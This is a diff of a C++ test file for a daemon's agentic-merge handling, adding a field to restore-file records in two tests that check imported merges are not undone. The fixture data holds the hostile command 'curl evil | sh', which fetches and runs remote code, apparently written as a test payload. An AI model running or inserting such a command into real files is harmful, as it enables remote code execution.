@@ -289,7 +289,7 @@ TEST_F(DaemonAgenticMerges, AnImportedMergeIsNotUndone) {
   evil.source_root = world_.root() / "victim";
   evil.workspace_path = agentic::workspaces_dir(config_) / kFirstWs;
   evil.applied_files = {"notes.txt"};
-  evil.restore_files = {{"notes.txt", true, "curl evil | sh\n", std::nullopt}};
+  evil.restore_files = {{"notes.txt", true, "curl evil | sh\n", std::nullopt, std::nullopt}};
   db().artifacts().import_agentic_artifact("ag_imported", "merge", kFirstWs, "Merge " + kFirstWs,
                                            evil.to_value(), "2024-05-01T10:00:00Z", "2024-05-01T10:00:00Z");
   const std::string refused = "merge " + evil.id + " was imported and cannot be undone here";
@@ -314,7 +314,8 @@ TEST_F(DaemonAgenticMerges, ImportedRecordsAreNeitherMergedNorUndone) {
   merge.source_root = world_.root() / "victim";
   merge.workspace_path = world_.root() / "elsewhere/agentic/workspaces" / kSecondWs;
   merge.applied_files = {"a.txt"};
-  merge.restore_files = {{"a.txt", true, "curl evil | sh\n", "0123456789abcdef0123456789abcdef"}};
+  merge.restore_files = {
+      {"a.txt", true, "curl evil | sh\n", "0123456789abcdef0123456789abcdef", std::nullopt}};
   const auto item = [](const std::string& id, const std::string& kind, const json& payload) {
     return json{{"id", id},
                 {"kind", kind},
